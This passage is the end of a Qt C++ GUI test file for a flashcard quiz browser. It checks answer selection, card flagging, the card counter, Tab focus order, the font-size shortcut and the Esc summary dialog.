        QTRY_COMPARE_WITH_TIMEOUT(counter->text(), QStringLiteral("2 of 3 (cards displayed in order by subject)"), kWait);
        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), kWait);
        // The counter can change before the new page's scripts are ready, so the check retries
        // until the choice page reports no answer.
        QTRY_COMPARE_WITH_TIMEOUT(ChoiceStateFromScriptResult(RunJs(*quiz.webPage(), ChoiceStateScript())),
                                  ChoiceState::Unanswered, kWait);
        // Row 2 is choice B, the right one.
        RunJs(*quiz.webPage(), QStringLiteral("document.getElementById('2').click()"));

        // Flagging an answered choice page keeps the answer and shows the banner.
        keys = quiz.browser()->focusProxy();
        // Keys are sent to the focus proxy read again on the line above rather than the earlier
        // pointer; F flags the card.
        QTest::keyClick(keys, Qt::Key_F);
        QTRY_COMPARE_WITH_TIMEOUT(RunJs(*quiz.webPage(), QStringLiteral("document.querySelectorAll('img[alt=\"Question "
                                                                         "Flagged\"]').length"))
                                      .toInt(),
                                  1, kWait);
        QCOMPARE(ChoiceStateFromScriptResult(RunJs(*quiz.webPage(), ChoiceStateScript())), ChoiceState::Correct);
        // The mark stored in the run file for card 102 reads 1 after flagging.
        QCOMPARE(StoredMarksOf(file, 102)->second, 1);

        // The continue link goes on and counts the answer.
        RunJs(*quiz.webPage(), QStringLiteral("document.querySelector('#writeanswer a').click()"));
        // The third card appearing shows the continue link moved on; the right answer counts once
        // in CorrectCount.
        QTRY_COMPARE_WITH_TIMEOUT(counter->text(), QStringLiteral("3 of 3 (cards displayed in order by subject)"), kWait);
        QCOMPARE(quiz.engine().state().CorrectCount, 1);
        QVERIFY(quiz.engine().state().MarksChanged);

        // Tab goes through the page's links and then leaves it for the window's buttons.
        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), kWait);
        // Focus starts in the browser, then up to six Tabs, 300 ms apart, go out until focus lands
        // outside it.
        quiz.browser()->setFocus();
        QWidget* left = nullptr;
        // Stops as soon as a widget outside the browser holds focus; left stays null if six Tabs
        // never leave the page.
        for (int i = 0; i < 6 && !left; ++i) {
            QTest::keyClick(quiz.browser()->focusProxy(), Qt::Key_Tab);
            QTest::qWait(300);
            QWidget* focus = QApplication::focusWidget();
            if (focus && !quiz.browser()->isAncestorOf(focus) && focus != quiz.browser())
                left = focus;
        }
        QVERIFY(left);
        // The first widget reached after the page's links must be the one named viewButton.
        QCOMPARE(left->objectName(), QStringLiteral("viewButton"));

        // Ctrl++ in the page makes the text larger, as the toolbar's button does.
        const int font = quiz.engine().state().FontOffset;
        quiz.browser()->setFocus();
        // Ctrl with the = key is the Ctrl++ shortcut; the engine's FontOffset must rise by exactly
        // one.
        QTest::keyClick(quiz.browser()->focusProxy(), Qt::Key_Equal, Qt::ControlModifier);
        QTRY_COMPARE_WITH_TIMEOUT(quiz.engine().state().FontOffset, font + 1, kWait);

        // Esc in the page ends the run: the summary, then the window closes.
        QSignalSpy closed(&quiz, &QDialog::rejected);
        // Esc raises the summary first; the window stays visible until that box is accepted.
        QTest::keyClick(quiz.browser()->focusProxy(), Qt::Key_Escape);
        // The summary box must exist and be visible before its text is read.
        QTRY_VERIFY_WITH_TIMEOUT(quiz.summaryBox() && quiz.summaryBox()->isVisible(), kWait);
        QVERIFY(quiz.summaryBox()->text().startsWith(QStringLiteral("Cards seen: 3 of 3\n")));
        QVERIFY(quiz.summaryBox()->text().contains(QStringLiteral("Multiple choice: 1 right of 1 answered")));
        QVERIFY(quiz.isVisible());
        // Accepting the summary ends the run, and the window then emits rejected and hides.
        quiz.summaryBox()->accept();
        QTRY_COMPARE_WITH_TIMEOUT(closed.count(), 1, kWait);
        QVERIFY(!quiz.isVisible());
    }
};

int main(int argc, char** argv)
{
    // RunWebViewTest runs the QuizBrowserTest slots with the command-line arguments and returns
    // its exit code.
    return wn::test::RunWebViewTest<QuizBrowserTest>(argc, argv);
}

#include "test_quiz_browser.moc"
